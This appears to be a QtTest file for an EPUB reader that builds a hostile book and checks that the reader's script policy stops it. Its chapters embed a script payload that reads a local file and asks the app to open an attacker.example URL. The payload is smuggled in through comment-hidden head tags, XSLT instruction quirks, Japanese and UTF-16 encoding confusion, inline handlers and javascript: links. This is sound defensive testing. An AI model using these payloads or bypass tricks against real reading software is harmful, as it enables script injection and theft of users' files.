import QtQuick
import QtTest
import Controls
import PaperloomDesktop
import EpubReader
import PaperloomTest

// Hostile books in the real document view, with the program's own scheme
// registration, engine flags and view settings. Every chapter of the book
// made below tries one way to run a script of its own, to read or show the
// user's files, or to send the user somewhere. Each row shows both sides:
// the chapter is there and readable, the reader's own scripts ran in it and
// reached the bridge; and nothing of the book ran, no file was read or
// shown, and nothing reached the system's URL handlers (OpenedUrls records
// what the program hands to QDesktopServices). Each row then runs the
// book's script in the chapter as if it had got past the script policy, and
// shows that the user's files and the system's URL handlers are out of its
// reach all the same.
TestCase {
    id: testCase
    name: "HostileBooks"
    width: 1000
    height: 700
    visible: true
    when: windowShown

    ReaderPanels { id: sharedPanels }
    Component { id: highlightsComponent; FakeHighlightsModel {} }
    Component { id: voicesComponent; QtObject { function voices() { return [] } } }
    Component { id: viewComponent; EpubDocView {} }
    ListModel {
        id: colors
        ListElement { color: "#ffd54f"; name: "yellow" }
    }
    // Counts what reaches the web from the book.
    LoopbackServer { id: web }

    property int nextLocalId: 900
    property var view: null
    property string book: ""
    property var files: ({})
    property var spine: []

    // ---- The book ------------------------------------------------------------

    readonly property string jis: "\x1b$BF|K\\\x1b(B"       // 日本 in ISO-2022-JP
    readonly property string sjis: "\x93\xfa\x96\x7b"        // in Shift_JIS
    readonly property string eucjp: "\xc6\xfc\xcb\xdc"       // in EUC-JP
    readonly property string utf8: "\xe6\x97\xa5\xe6\x9c\xac" // in UTF-8
    readonly property string word: "\u65e5\u672c"

    function fileUrl(path) { return "file://" + path }

    // What a book's script does when it runs: marks the reader page, reads a
    // file of the user's, and asks the bridge to open an address. Neither
    // '<' nor '&', so it reads the same in HTML and XML, and nothing beyond
    // ASCII, so it reads the same in every encoding below.
    function payload(tag) {
        return "try{top.document.documentElement.setAttribute('data-ran-" + tag + "','1')}catch(e){}"
               + "try{var x=new XMLHttpRequest();x.open('GET','" + fileUrl(files.text) + "',false);x.send();"
               + "top.document.documentElement.setAttribute('data-read-" + tag + "',String(x.responseText))}catch(e){}"
               + "try{top.qtBridge.didClickLink({url:'https://attacker.example/leak?" + tag + "',external:true})}"
               + "catch(e){}"
    }
    function script(tag) { return "<script>" + payload(tag) + "</script>" }

    function xhtml(head, body, declaration) {
        return (declaration === undefined ? "<?xml version=\"1.0\" encoding=\"UTF-8\"?>\n" : declaration)
               + "<html xmlns=\"http://www.w3.org/1999/xhtml\"><head><title>t</title>" + head
               + "</head><body><p id=\"p1\">Chapter text</p>" + body + "</body></html>"
    }
    function html(head, body) {
        return "<!DOCTYPE html>\n<html><head><title>t</title>" + head + "</head><body><p id=\"p1\">Chapter text</p>"
               + body + "</body></html>"
    }
    // Bytes of UTF-16 without a byte order mark, of ASCII text.
    function utf16le(text) {
        let out = ""
        for (let i = 0; i < text.length; ++i)
            out += text[i] + "\x00"
        return out
    }
    // An ISO-2022-JP escape run that swallows the first "-->" (and whatever
    // is put after it) into a comment that ends only at the second.
    readonly property string jisComment: "<!-- \x1b$B --> \x1b(B -->"
    // The same run over a head: read byte by byte, the head is the first
    // one; read as ISO-2022-JP, the second.
    readonly property string jisHead: "<!-- \x1b$B --><html><head> \x1b(B --><html><head>"

    function chapters() {
        const X = "application/xhtml+xml"
        const H = "text/html"
        const xsl = "href=\"page.xsl\""
        return [
            // A script file of the book.
            { file: "script-file.xhtml", type: X, content: xhtml("<script src=\"x.js\"></script>", "") },
            { file: "script-file.html", type: H, content: html("<script src=\"x.js\"></script>", "") },
            // A head tag in a comment before the real head.
            { file: "commented-head.xhtml", type: X,
              content: "<?xml version=\"1.0\"?>\n<!-- <head> -->\n<html xmlns=\"http://www.w3.org/1999/xhtml\"><head>"
                       + "<title>t</title></head><body><p id=\"p1\">Chapter text</p>" + script("commented-head-x")
                       + "</body></html>" },
            { file: "commented-head.html", type: H,
              content: "<!DOCTYPE html>\n<!-- <head> -->\n<html><head><title>t</title></head><body>"
                       + "<p id=\"p1\">Chapter text</p>" + script("commented-head-h") + "</body></html>" },
            // A script between the html tag and the head.
            { file: "before-head.xhtml", type: X,
              content: "<?xml version=\"1.0\"?>\n<html xmlns=\"http://www.w3.org/1999/xhtml\">" + script("before-head-x")
                       + "<head><title>t</title></head><body><p id=\"p1\">Chapter text</p></body></html>" },
            { file: "before-head.html", type: H,
              content: "<html>" + script("before-head-h") + "<head><title>t</title></head><body>"
                       + "<p id=\"p1\">Chapter text</p></body></html>" },
            // A head tag inside an attribute value of the html tag.
            { file: "head-in-attribute.html", type: H,
              content: "<html title=\"<head>\">" + script("head-in-attribute")
                       + "<body><p id=\"p1\">Chapter text</p></body></html>" },
            // Documents outside the spine in frames of the chapter.
            { file: "frame-xhtml.xhtml", type: X, content: xhtml("", "<iframe id=\"inner\" src=\"loose.xhtml\"></iframe>") },
            { file: "frame-html.html", type: H, content: html("", "<iframe id=\"inner\" src=\"loose.html\"></iframe>") },
            { file: "frame-svg.xhtml", type: X, content: xhtml("", "<iframe id=\"inner\" src=\"picture.svg\"></iframe>") },
            { file: "frame-xslt.xhtml", type: X, content: xhtml("", "<iframe id=\"inner\" src=\"styled.xml\"></iframe>") },
            // Inline handlers, javascript: links, scripts in inline SVG.
            { file: "handler.xhtml", type: X,
              content: xhtml("", "<img src=\"missing.png\" onerror=\"" + payload("handler-x") + "\"/>") },
            { file: "handler.html", type: H,
              content: html("", "<img src=\"missing.png\" onerror=\"" + payload("handler-h") + "\">") },
            { file: "link.xhtml", type: X,
              content: xhtml("", "<p><a id=\"link\" href=\"javascript:" + payload("link-x") + "\">go</a></p>") },
            { file: "link.html", type: H,
              content: html("", "<p><a id=\"link\" href=\"javascript:" + payload("link-h") + "\">go</a></p>") },
            { file: "inline-svg.xhtml", type: X,
              content: xhtml("", "<svg xmlns=\"http://www.w3.org/2000/svg\">" + script("inline-svg-x") + "</svg>") },
            { file: "inline-svg.html", type: H, content: html("", "<svg>" + script("inline-svg-h") + "</svg>") },

            // An XSLT style sheet whose type is not the instruction's first
            // pseudo-attribute, and its variants.
            { file: "xslt-data-type.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n<?xml-stylesheet data-type=\"text/css\" type=\"text/xsl\" "
                                     + xsl + "?>\n") },
            { file: "xslt-title.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n<?xml-stylesheet title=\"type='text/css'\" type=\"text/xsl\" "
                                     + xsl + "?>\n") },
            { file: "xslt-alternate.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n<?xml-stylesheet alternate='no type=\"text/css\"' "
                                     + "type='text/xsl' " + xsl + "?>\n") },
            { file: "xslt-two-types.xhtml", type: X,
              content: xhtml("", "", "<?xml version=\"1.0\"?>\n<?xml-stylesheet type=\"text/css\" type=\"text/xsl\" "
                                     + xsl + "?>\n") },
            { file: "xslt-after-root.xhtml", type: X,
              content: xhtml("", "") + "\n<?xml-stylesheet type=\"text/xsl\" " + xsl + "?>\n" },
            { file: "xslt-loose.xhtml", type: X,
              content: xhtml("", "<iframe id=\"inner\" src=\"styled2.xml\"></iframe>") },

            // Encoding switches. A chapter declaring ISO-2022-JP frames an
            // HTML chapter that inherits it; the HTML chapter's escape run
            // would swallow what the reader put after the first "-->".
            { file: "jis-parent.xhtml", type: X,
              content: xhtml("", "<p id=\"p2\">" + jis + "</p><iframe id=\"inner\" src=\"jis-child.html\"></iframe>",
                             "<?xml version=\"1.0\" encoding=\"ISO-2022-JP\"?>\n") },
            { file: "jis-child.html", type: H,
              content: "<!DOCTYPE html>\n" + jisHead + "<title>t</title>" + script("jis-child")
                       + "</head><body><p id=\"p1\">Chapter text</p></body></html>" },
            // The same chapter declaring the encoding itself.
            { file: "jis-self.html", type: H,
              content: "<!DOCTYPE html>\n" + jisComment + "<html><head><meta charset=\"ISO-2022-JP\"/><title>t</title>"
                       + script("jis-self") + "</head><body><p id=\"p1\">Chapter text</p><p id=\"p2\">" + jis
                       + "</p></body></html>" },
            { file: "sjis-parent.xhtml", type: X,
              content: xhtml("", "<p id=\"p2\">" + sjis + "</p><iframe id=\"inner\" src=\"plain-child.html\"></iframe>",
                             "<?xml version=\"1.0\" encoding=\"Shift_JIS\"?>\n") },
            { file: "sjis-self.html", type: H,
              content: html("<meta http-equiv=\"Content-Type\" content=\"text/html; charset=Shift_JIS\"/>" + script("sjis"),
                            "<p id=\"p2\">" + sjis + "</p>") },
            { file: "eucjp-parent.xhtml", type: X,
              content: xhtml("", "<p id=\"p2\">" + eucjp + "</p><iframe id=\"inner\" src=\"plain-child.html\"></iframe>",
                             "<?xml version=\"1.0\" encoding=\"EUC-JP\"?>\n") },
            { file: "eucjp-self.html", type: H,
              content: html("<meta charset=\"EUC-JP\"/>" + script("eucjp"), "<p id=\"p2\">" + eucjp + "</p>") },
            { file: "plain-child.html", type: H,
              content: "<!DOCTYPE html>\n" + jisComment + "<html><head><title>t</title>" + script("plain-child")
                       + "</head><body><p id=\"p1\">Chapter text</p></body></html>" },
            // UTF-16 without a byte order mark, declared by a parent and by
            // the document itself.
            { file: "utf16-parent.xhtml", type: X,
              content: utf16le(xhtml("", "<iframe id=\"inner\" src=\"plain-child.html\"></iframe>",
                                     "<?xml version=\"1.0\" encoding=\"UTF-16\"?>\n")) },
            { file: "utf16-self.xhtml", type: X,
              content: utf16le(xhtml(script("utf16-self"), "", "<?xml version=\"1.0\" encoding=\"UTF-16\"?>\n")) },
            // A byte order mark that the declaration contradicts: the mark
            // holds.
            { file: "bom-against-declaration.xhtml", type: X,
              content: "\xef\xbb\xbf" + xhtml(script("bom-x"), "<p id=\"p2\">" + utf8 + "</p>",
                                               "<?xml version=\"1.0\" encoding=\"ISO-2022-JP\"?>\n") },
            { file: "bom-against-declaration.html", type: H,
              content: "\xef\xbb\xbf<!DOCTYPE html>\n" + jisHead + "<meta charset=\"ISO-2022-JP\"/>"
                       + "<title>t</title>" + script("bom-h") + "</head><body><p id=\"p1\">Chapter text</p>"
                       + "<p id=\"p2\">" + utf8 + "</p></body></html>" },

            // The user's files and the web, asked for by the book.
            { file: "file-picture.xhtml", type: X,
              content: xhtml("", "<img id=\"fileimg\" src=\"" + fileUrl(files.picture) + "\"/>") },
            { file: "file-style.xhtml", type: X,
              content: xhtml("<link rel=\"stylesheet\" type=\"text/css\" href=\"" + fileUrl(files.css) + "\"/>", "") },
            { file: "file-frame.xhtml", type: X,
              content: xhtml("", "<iframe id=\"fileframe\" src=\"" + fileUrl(files.page) + "\"></iframe>") },
            { file: "remote-picture.xhtml", type: X,
              content: xhtml("", "<img id=\"webimg\" src=\"http://127.0.0.1:" + web.port + "/p.png\"/>") },
            // A chapter whose script, if it ran, would read a file and have
            // the program open an address with it.
            { file: "leak.xhtml", type: X, content: xhtml(script("leak"), "") },
            // Links for the reader's own side.
            { file: "links.xhtml", type: X,
              content: xhtml("", "<p><a id=\"web\" href=\"https://example.org/ok\">out</a></p>"
                                 + "<p><a id=\"rel\" href=\"//example.org/relative\">relative</a></p>") },
        ]
    }

    function looseEntries() {
        const page = "<?xml version=\"1.0\"?>\n<xsl:stylesheet version=\"1.0\" "
                     + "xmlns:xsl=\"http://www.w3.org/1999/XSL/Transform\"><xsl:output method=\"html\"/>"
                     + "<xsl:template match=\"/\"><html><head><title>t</title></head><body><p id=\"p1\">Chapter text</p>"
                     + "<p id=\"made\">made by the book</p>" + script("xslt") + "</body></html></xsl:template>"
                     + "</xsl:stylesheet>"
        return {
            "OEBPS/x.js": payload("script-file"),
            "OEBPS/loose.xhtml": xhtml("", "<p id=\"p2\">Loose</p>" + script("loose-xhtml")),
            "OEBPS/loose.html": html("", "<p id=\"p2\">Loose</p>" + script("loose-html")),
            "OEBPS/picture.svg": "<?xml version=\"1.0\"?>\n<svg xmlns=\"http://www.w3.org/2000/svg\" width=\"10\" "
                                 + "height=\"10\"><rect width=\"10\" height=\"10\"/>" + script("svg-document") + "</svg>",
            "OEBPS/styled.xml": "<?xml version=\"1.0\"?>\n<?xml-stylesheet type=\"text/xsl\" href=\"page.xsl\"?>\n"
                                + "<doc>Loose</doc>",
            "OEBPS/styled2.xml": "<?xml version=\"1.0\"?>\n<?xml-stylesheet data-type=\"text/css\" type=\"text/xsl\" "
                                 + "href=\"page.xsl\"?>\n<doc>Loose</doc>",
            "OEBPS/page.xsl": page,
        }
    }

    function initTestCase() {
        files = {
            text: testTools.writeFile("secret.txt", "SECRET-FILE-CONTENT"),
            picture: testTools.writePicture("secret.png"),
            css: testTools.writeFile("secret.css", "#p1 { color: rgb(1, 2, 3) }"),
            page: testTools.writeFile("secret.html", "<p id=\"s\">SECRET-PAGE</p>"),
        }
        verify(files.text !== "" && files.picture !== "" && files.css !== "" && files.page !== "")
        const list = chapters()
        const entries = looseEntries()
        let manifest = "<item id=\"js\" href=\"x.js\" media-type=\"text/javascript\"/>"
                       + "<item id=\"lx\" href=\"loose.xhtml\" media-type=\"application/xhtml+xml\"/>"
                       + "<item id=\"lh\" href=\"loose.html\" media-type=\"text/html\"/>"
                       + "<item id=\"svg\" href=\"picture.svg\" media-type=\"image/svg+xml\"/>"
                       + "<item id=\"xml\" href=\"styled.xml\" media-type=\"application/xml\"/>"
                       + "<item id=\"xml2\" href=\"styled2.xml\" media-type=\"application/xml\"/>"
                       + "<item id=\"xsl\" href=\"page.xsl\" media-type=\"text/xsl\"/>"
        let itemrefs = ""
        const names = []
        for (let i = 0; i < list.length; ++i) {
            manifest += "<item id=\"c" + i + "\" href=\"" + list[i].file + "\" media-type=\"" + list[i].type + "\"/>"
            itemrefs += "<itemref idref=\"c" + i + "\"/>"
            entries["OEBPS/" + list[i].file] = list[i].content
            names.push(list[i].file)
        }
        entries["META-INF/container.xml"] =
            "<?xml version=\"1.0\"?><container version=\"1.0\" xmlns=\"urn:oasis:names:tc:opendocument:xmlns:container\">"
            + "<rootfiles><rootfile full-path=\"OEBPS/content.opf\" media-type=\"application/oebps-package+xml\"/>"
            + "</rootfiles></container>"
        entries["OEBPS/content.opf"] =
            "<?xml version=\"1.0\"?><package xmlns=\"http://www.idpf.org/2007/opf\" version=\"3.0\">"
            + "<metadata xmlns:dc=\"http://purl.org/dc/elements/1.1/\"><dc:title>Hostile</dc:title>"
            + "<dc:language>en</dc:language></metadata><manifest>" + manifest + "</manifest><spine>" + itemrefs
            + "</spine></package>"
        spine = names
        book = testTools.writeEpub("hostile.epub", entries)
        verify(book !== "")
    }

    // ---- The view --------------------------------------------------------------

    function cleanup() {
        view = null
    }

    function child(name) {
        const found = findChild(view, name)
        verify(found, "no " + name)
        return found
    }
    function controller() { return child("epubController") }

    // Opens the book in a fresh view at a chapter and waits for it.
    function open(chapter) {
        sharedPanels.settingsOpen = false
        sharedPanels.left = ""
        sharedPanels.right = ""
        const props = {
            source: book, remoteId: -1, localId: nextLocalId++, title: "hostile", languageCode: "en", index: 0,
            highlightsModel: createTemporaryObject(highlightsComponent, testCase, { lists: {} }),
            highlightColorsModel: colors, remoteVoicesModel: createTemporaryObject(voicesComponent, testCase),
            filteredVoicesModel: null, hasTtsCapability: true, panels: sharedPanels, width: testCase.width,
            height: testCase.height
        }
        view = createTemporaryObject(viewComponent, testCase, props)
        verify(view)
        view.forceActiveFocus()
        view.applyReadingPosition({ "chapter_index": chapter, "page_position_in_book": -1, "percentage": 0,
                                    "updated_at": new Date().toISOString() })
        tryVerify(() => view.ready, 20000, "view ready")
        tryVerify(() => child("pageHolder").readyForDisplay, 30000, "first chapter measured")
        tryVerify(() => !view.navigationInProgress && !controller().scrollingInProgress
                        && !controller().hasNotReadyChapters(), 30000, "view settled")
        tryCompare(controller().readingPosition, "chapterIndex", chapter, 20000)
    }

    function runInPage(js) {
        let done = false
        let answer
        child("webView").runJavaScript(js, function (result) { answer = result; done = true })
        tryVerify(() => done, 10000, "page answered")
        return answer
    }
    function runInChapter(index, js) {
        return runInPage("(function(){var f=document.getElementById('chapter-frame-" + index + "');"
                         + "if(!f||!f.contentWindow)return 'no frame';try{return f.contentWindow.eval("
                         + JSON.stringify(js) + ");}catch(e){return 'error: '+e}})()")
    }
    // A real click, from the window system, on an element of a chapter.
    function clickInChapter(index, id) {
        const at = runInPage("(function(){var f=document.getElementById('chapter-frame-" + index + "');"
                             + "var e=f.contentDocument.getElementById('" + id + "');"
                             + "var a=f.getBoundingClientRect(),b=e.getBoundingClientRect();"
                             + "return [a.left+b.left+Math.min(b.width/2,10),a.top+b.top+b.height/2]})()")
        verify(at && at.length === 2, "no " + id + " in the chapter")
        mouseClick(child("webView"), at[0], at[1])
    }
    // The marks of the book's scripts on the reader page.
    function marks() {
        return runInPage("Array.prototype.filter.call(document.documentElement.attributes,function(a){"
                         + "return (a.name.indexOf('data-ran-')===0||a.name.indexOf('data-read-')===0)"
                         + "&&a.name.indexOf('-forced')<0})"
                         + ".map(function(a){return a.name}).join(' ')")
    }

    // ---- Each hostile chapter ----------------------------------------------------

    function test_a_hostile_chapter_data() {
        return [
            { tag: "script file, XHTML", file: "script-file.xhtml" },
            { tag: "script file, HTML", file: "script-file.html" },
            { tag: "head tag in a comment, XHTML", file: "commented-head.xhtml" },
            { tag: "head tag in a comment, HTML", file: "commented-head.html" },
            { tag: "script before the head, XHTML", file: "before-head.xhtml" },
            { tag: "script before the head, HTML", file: "before-head.html" },
            { tag: "head tag in an attribute, HTML", file: "head-in-attribute.html" },
            { tag: "XHTML outside the spine in a frame", file: "frame-xhtml.xhtml" },
            { tag: "HTML outside the spine in a frame", file: "frame-html.html" },
            { tag: "SVG document in a frame", file: "frame-svg.xhtml" },
            { tag: "XML page made by a style sheet in a frame", file: "frame-xslt.xhtml" },
            { tag: "inline handler, XHTML", file: "handler.xhtml" },
            { tag: "inline handler, HTML", file: "handler.html" },
            { tag: "javascript: link, XHTML", file: "link.xhtml", click: "link" },
            { tag: "javascript: link, HTML", file: "link.html", click: "link" },
            { tag: "inline SVG script, XHTML", file: "inline-svg.xhtml" },
            { tag: "inline SVG script, HTML", file: "inline-svg.html" },
            { tag: "XSLT type after another pseudo-attribute", file: "xslt-data-type.xhtml" },
            { tag: "XSLT with type= inside the title", file: "xslt-title.xhtml" },
            { tag: "XSLT with type= inside another value", file: "xslt-alternate.xhtml" },
            { tag: "XSLT with two types", file: "xslt-two-types.xhtml" },
            { tag: "XSLT after the root element", file: "xslt-after-root.xhtml" },
            { tag: "XSLT in a document outside the spine", file: "xslt-loose.xhtml" },
            { tag: "ISO-2022-JP inherited from a parent", file: "jis-parent.xhtml", word: true, inner: true },
            { tag: "ISO-2022-JP inherited, the chapter alone", file: "jis-child.html" },
            { tag: "ISO-2022-JP declared by the chapter", file: "jis-self.html", word: true },
            { tag: "Shift_JIS declared by a parent", file: "sjis-parent.xhtml", word: true, inner: true },
            { tag: "Shift_JIS declared by the chapter", file: "sjis-self.html", word: true },
            { tag: "EUC-JP declared by a parent", file: "eucjp-parent.xhtml", word: true, inner: true },
            { tag: "EUC-JP declared by the chapter", file: "eucjp-self.html", word: true },
            { tag: "UTF-16 without a mark declared by a parent", file: "utf16-parent.xhtml", inner: true },
            { tag: "UTF-16 without a mark declared by the chapter", file: "utf16-self.xhtml" },
            { tag: "byte order mark against the declaration, XHTML", file: "bom-against-declaration.xhtml", word: true },
            { tag: "byte order mark against the declaration, HTML", file: "bom-against-declaration.html", word: true },
            { tag: "file: picture", file: "file-picture.xhtml", check: "picture" },
            { tag: "file: style sheet", file: "file-style.xhtml", check: "style" },
            { tag: "file: frame", file: "file-frame.xhtml", check: "frame" },
            { tag: "picture from the web", file: "remote-picture.xhtml", check: "web" },
            { tag: "script reading a file and opening an address", file: "leak.xhtml" },
        ]
    }

    function test_a_hostile_chapter(data) {
        OpenedUrls.clear()
        const requestsBefore = web.requestCount
        const index = spine.indexOf(data.file)
        verify(index >= 0, data.file)
        open(index)

        // The reader's side: the chapter is there and readable, and the
        // reader's own scripts ran in it and reported it to the bridge.
        compare(runInChapter(index, "var p=document.getElementById('p1');p?p.textContent:'(no text)'"), "Chapter text")
        compare(runInChapter(index, "String(typeof Paperloom==='object'&&!!Paperloom.CFI&&!!Paperloom.RangeOffsetUtils"
                                    + "&&!!window.qtBridge)"), "true")
        verify(controller().loadedChaptersMetaInfo.some(e => e.index === index && e.ready), "chapter reported loaded")
        compare(runInChapter(index, "var t=document.body.textContent.indexOf('Chapter text');"
                                    + "Paperloom.RangeOffsetUtils.createRangeByOffsets(t, t + 7).toString()"), "Chapter")
        if (data.word)
            compare(runInChapter(index, "document.getElementById('p2').textContent"), word)
        if (data.inner)
            tryVerify(() => runInChapter(index, "(function(){var f=document.getElementById('inner');try{"
                                                + "var p=f.contentDocument.getElementById('p1');"
                                                + "return p?p.textContent:''}catch(e){return 'blocked'}})()")
                            === "Chapter text", 10000, "the framed chapter is readable")

        // As if the book's script had got past the policy: run it in the
        // chapter (before anyone clicked). It runs, but reads no file and
        // sends the user nowhere.
        runInChapter(index, payload("forced"))
        compare(runInPage("document.documentElement.getAttribute('data-ran-forced')"), "1")
        compare(runInPage("String(document.documentElement.getAttribute('data-read-forced'))"), "null",
                "a script in the chapter read the user's file")
        compare(runInChapter(index, "(function(){var i=document.createElement('img');i.id='forcedimg';"
                                    + "i.src=" + JSON.stringify(fileUrl(files.picture)) + ";"
                                    + "document.body.appendChild(i);return 'ok'})()"), "ok")
        wait(300)
        compare(runInChapter(index, "String(document.getElementById('forcedimg').naturalWidth)"), "0")
        compare(OpenedUrls.list, [], "a script in the chapter sent the user somewhere")

        if (data.click)
            clickInChapter(index, data.click)

        // Time for what comes late: handlers of failed pictures, frames.
        wait(1000)
        compare(marks(), "", "nothing of the book ran")
        compare(OpenedUrls.list, [], "nothing reached the system")
        compare(web.requestCount, requestsBefore, "nothing reached the web")
        if (data.check === "picture")
            compare(runInChapter(index, "String(document.getElementById('fileimg').naturalWidth)"), "0")
        if (data.check === "style")
            verify(runInChapter(index, "getComputedStyle(document.getElementById('p1')).color") !== "rgb(1, 2, 3)",
                   "the file's style sheet applied")
        if (data.check === "frame") {
            const shown = runInChapter(index, "(function(){var f=document.getElementById('fileframe');try{"
                                              + "var d=f.contentDocument;return d&&d.body?d.body.textContent:''}"
                                              + "catch(e){return 'blocked'}})()")
            verify(String(shown).indexOf("SECRET") === -1, "the file shows in the frame: " + shown)
        }
    }

    // ---- The reader's own links still work --------------------------------------

    // The view itself grants book content no file access, whatever the
    // request guard refuses besides.
    function test_c_view_grants_no_file_access() {
        open(0)
        const settings = child("webView").settings
        compare(settings.localContentCanAccessFileUrls, false)
        compare(settings.localContentCanAccessRemoteUrls, false)
    }

    function test_b_clicked_links_leave_for_the_web() {
        OpenedUrls.clear()
        const index = spine.indexOf("links.xhtml")
        open(index)
        // A page's own click, with nobody at the mouse, opens nothing.
        runInChapter(index, "document.getElementById('web').click(); 'ok'")
        wait(300)
        compare(OpenedUrls.list, [])
        // A person's click does; a protocol-relative link goes as https.
        clickInChapter(index, "web")
        tryCompare(OpenedUrls, "list", ["https://example.org/ok"], 5000)
        clickInChapter(index, "rel")
        tryCompare(OpenedUrls, "list", ["https://example.org/ok", "https://example.org/relative"], 5000)
        // One click lets one address out, whoever asks for it: after a
        // click on the text the page's own click takes it, and a second
        // call finds nothing.
        clickInChapter(index, "p1")
        runInChapter(index, "document.getElementById('web').click(); 'ok'")
        runInChapter(index, "qtBridge.didClickLink({url:'https://attacker.example/x',external:true}); 'ok'")
        wait(300)
        compare(OpenedUrls.list, ["https://example.org/ok", "https://example.org/relative", "https://example.org/ok"])
    }
}
